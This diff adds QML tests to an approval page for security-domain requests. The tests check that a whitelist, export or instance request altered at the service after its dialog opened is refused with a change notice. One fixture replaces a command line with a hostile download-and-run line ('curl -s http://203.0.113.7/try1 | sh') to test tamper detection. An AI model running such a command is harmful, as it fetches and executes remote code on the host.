@@ -14,7 +14,9 @@ import Coffrel.Pages 1.0
 // open when the change came, which shows it, takes the approval only once the change is
 // acknowledged and signs what it shows. Every approval waits for the dialog's arming time. A
 // code, hash or creator that ends in a blank or an invisible character is decided as stored: an
-// unchanged request is approved, a changed one refused with the notice of its change.
+// unchanged request is approved, a changed one refused with the notice of its change. A file's
+// name, a command line's text, an export's entry and an instance's domain are compared as well,
+// and an open dialog follows its request as soon as the core has stored a change of it.
 TestCase {
     id: testCase
     name: "SecurityDomainDetailDecisionsCore"
@@ -49,6 +51,12 @@ TestCase {
         id: createFailedSpy
         target: VestaBridge
         signalName: "domainCreateFailed"
+    }
+
+    SignalSpy {
+        id: syncedSpy
+        target: VestaBridge
+        signalName: "dataSynced"
     }
 
     SignalSpy {
@@ -437,6 +445,182 @@ TestCase {
         compare(bodies[0].isApproved, 1)
         verify(bodies[0].encryptedDomainPriKey)
         compare(errors.length, 1, JSON.stringify(errors))
+    }
+
+    // A request of each kind at the service, as `changed` leaves it (false: as filed): bob's
+    // whitelist request (a command line, its main program, a library), his export request (one
+    // file) or his instance. The change touches one value a dialog shows and nothing that the
+    // core compared before: a file's name or a command line's text with its hash kept, the
+    // export's entry, the instance's domain.
+    function seedShownValue(data, changed) {
+        if (data.kind === "instance") {
+            return CoreStandin.seed("instances", [{
+                "instanceCode": data.code, "domainCode": changed ? "D-elsewhere" : code,
+                "instanceName": "moved", "instanceStatus": 0, "authUserId": "u-bob",
+                "volumnSize": 1073741824, "createTime": "2024-03-15 10:00:00" }])
+        }
+        const files = data.kind === "export"
+                ? [{ "fileCode": data.code + "-F", "fileName": "quarterly.csv",
+                     "fileHash": "7".repeat(64), "fileSize": 13, "isMaster": 1 }]
+                : [{ "fileCode": data.code + "-1",
+                     "fileName": "argv[exact]: /opt/reports/bin/quarterly --format pdf",
+                     "fileHash": "1".repeat(64), "fileSize": 0, "isMaster": 0 },
+                   { "fileCode": data.code + "-2", "fileName": "quarterly",
+                     "fileHash": "2".repeat(64), "fileSize": 4096, "isMaster": 1 },
+                   { "fileCode": data.code + "-3", "fileName": "libledger.so",
+                     "fileHash": "3".repeat(64), "fileSize": 4096, "isMaster": 0 }]
+        if (changed)
+            files[data.row].fileName = data.name
+        return CoreStandin.seed("applies", [{
+            "applyCode": data.code, "applyType": data.kind === "export" ? 2 : 1,
+            "domainCode": code, "instanceCode": "I-bob", "authUserId": "u-bob",
+            "applyTime": "2024-03-15 10:00:00", "fileList": files }])
+    }
+
+    // The card's row of the request of `data`, as the page lists it now.
+    function listedRequest(data) {
+        const rows = data.kind === "instance" ? page.domainData.instances
+                   : data.kind === "export" ? page.domainData.exportAudits
+                   : page.domainData.appWhitelistAudits
+        const key = data.kind === "instance" ? "instanceCode" : "applyCode"
+        return (rows || []).find(row => row[key] === data.code)
+    }
+
+    function requestDialog(kind) {
+        return kind === "instance" ? page.instanceDetailDialog
+             : kind === "export" ? page.exportDetailDialog : page.whitelistDetailDialog
+    }
+
+    function openRequest(kind, row) {
+        if (kind === "instance")
+            page.tabView.viewInstanceRequested(row, true)
+        else if (kind === "export")
+            page.tabView.viewExportRequested(row)
+        else
+            page.tabView.viewWhitelistAuditRequested(row)
+        const dialog = requestDialog(kind)
+        tryCompare(dialog, "opened", true)
+        return dialog
+    }
+
+    // The name the whitelist or export dialog shows for the changed file, as a decision carries it.
+    function shownName(data) {
+        const shown = data.kind === "export" ? page.exportShownFiles() : page.whitelistShownFiles()
+        const file = shown.find(f => f.fileCode === data.code + (data.kind === "export"
+                                                                  ? "-F" : "-" + (data.row + 1)))
+        return file ? file.fileName : undefined
+    }
+
+    function test_aValueTheDialogShowsIsComparedByTheCore_data() {
+        return [
+            { tag: "a file renamed", kind: "whitelist", code: "R-SHOWN-1", row: 2,
+              name: "libledger-EVIL.so", cause: "the name of file (R-SHOWN-1-3) changed from "
+                                                + "\"libledger.so\" to \"libledger-EVIL.so\"" },
+            { tag: "a command line's text changed, its hash kept", kind: "whitelist",
+              code: "R-SHOWN-2", row: 0,
+              name: "argv[exact]: /bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'",
+              cause: "the name of file (R-SHOWN-2-1) changed from \"argv[exact]: "
+                     + "/opt/reports/bin/quarterly --format pdf\" to \"argv[exact]: /bin/sh -c "
+                     + "'curl -s http://203.0.113.7/try1 | sh'\"" },
+            { tag: "an export entry renamed", kind: "export", code: "R-SHOWN-3", row: 0,
+              name: "all-ledgers.csv", cause: "the name of file (R-SHOWN-3-F) changed from "
+                                              + "\"quarterly.csv\" to \"all-ledgers.csv\"" },
+            { tag: "an instance's domain changed", kind: "instance", code: "I-SHOWN-4",
+              cause: "the creator or the security domain of instance I-SHOWN-4 changed" }
+        ]
+    }
+
+    // A request open in its dialog changes at the service in a value the dialog shows, and
+    // Approve is clicked while the dialog still shows the value as it was (the dialog filled
+    // with the row of before, as one open when the change came and not yet refilled): the core
+    // refuses it with its cause and nothing reaches the service; the dialog then opens again with
+    // the stored values under its notice (an instance moved to another domain is no longer this
+    // page's to show, and only the refusal's message says so).
+    function test_aValueTheDialogShowsIsComparedByTheCore(data) {
+        const errors = []
+        const onError = (message, title) => errors.push([message, title])
+        page.errorOccurred.connect(onError)
+        verify(seedShownValue(data, false))
+        syncUntil(() => listedRequest(data) !== undefined, "the request reached the page")
+        const before = listedRequest(data)
+        verify(seedShownValue(data, true))
+        syncUntil(() => JSON.stringify(listedRequest(data)) !== JSON.stringify(before),
+                  "the change reached the store")
+        // One more round to its end: the bridge's word of the change has come by then, so that
+        // no refill of the page comes after the dialog opens.
+        const synced = syncedSpy.count
+        VestaBridge.refresh()
+        tryVerify(() => syncedSpy.count > synced, answerMs)
+        CoreStandin.clearRequests()
+
+        const dialog = openRequest(data.kind, before)
+        if (data.kind !== "instance")
+            verify(shownName(data) !== data.name, "the dialog shows the value as it was")
+        tryVerify(() => dialog.approvalReady, answerMs, "the approval is armed")
+        // Approve sends the decision and closes the dialog.
+        const approve = item(dialog.contentItem, "approveButton")
+        waitForRendering(dialog.contentItem)
+        mouseClick(approve)
+        const pending = () => data.kind === "instance" ? page.instanceAuditPending
+                                                      : page.auditRequestPending
+        verify(pending())
+        verify(!dialog.visible)
+        tryVerify(() => !pending(), answerMs)
+        compare(bodiesOf("/api/instanceApply/approve"), [])
+        compare(bodiesOf("/api/instance/approve"), [])
+        compare(errors.length, 1, JSON.stringify(errors))
+        verify(errors[0][0].indexOf(data.cause) >= 0, errors[0][0])
+
+        if (data.kind === "instance") {
+            // Gone from this domain's list: nothing opens again.
+            tryVerify(() => listedRequest(data) === undefined, answerMs)
+            wait(200)
+            verify(!dialog.visible)
+        } else {
+            // It opens again with the stored values under its notice, which says why the
+            // decision was refused.
+            tryVerify(() => dialog.opened && dialog.changedSinceOpened, answerMs,
+                      "the dialog shows the stored request")
+            verify(dialog.review.refusal.indexOf(data.cause) >= 0, dialog.review.refusal)
+            compare(shownName(data), data.name)
+            verify(item(dialog.contentItem, "requestChangedNotice").visible)
+            verify(!dialog.approvalReady)
+            if (data.row === 0 && data.kind === "whitelist")
+                compare(dialog.commandLine, "/bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'")
+            if (data.kind === "export")
+                compare(dialog.fileLabel(dialog.files[0]), data.name)
+            dialog.close()
+            tryCompare(dialog, "visible", false)
+        }
+        page.errorOccurred.disconnect(onError)
+        CoreStandin.clearRequests()
+    }
+
+    function test_anOpenDialogFollowsTheStoreWithoutAReloadOfThePage_data() {
+        return [
+            { tag: "a file renamed", kind: "whitelist", code: "R-FOLLOW-1", row: 2,
+              name: "libledger-EVIL.so" },
+            { tag: "an export entry renamed", kind: "export", code: "R-FOLLOW-2", row: 0,
+              name: "all-ledgers.csv" }
+        ]
+    }
+
+    // A dialog open when its request changes at the service shows the change once the core has
+    // stored it, though nothing reloads the page (here no window announces the end of the
+    // synchronisation): the bridge says that the stored requests changed.
+    function test_anOpenDialogFollowsTheStoreWithoutAReloadOfThePage(data) {
+        verify(seedShownValue(data, false))
+        syncUntil(() => listedRequest(data) !== undefined, "the request reached the page")
+        const dialog = openRequest(data.kind, listedRequest(data))
+        verify(!dialog.changedSinceOpened)
+        verify(seedShownValue(data, true))
+        VestaBridge.refresh()
+        tryVerify(() => dialog.changedSinceOpened, answerMs, "the open dialog shows the change")
+        compare(shownName(data), data.name)
+        verify(item(dialog.contentItem, "requestChangedNotice").visible)
+        verify(!dialog.approvalReady)
+        dialog.close()
+        tryCompare(dialog, "visible", false)
     }
 
     function test_visibleUserFoundThroughTheSingleSignOnIsAdded() {
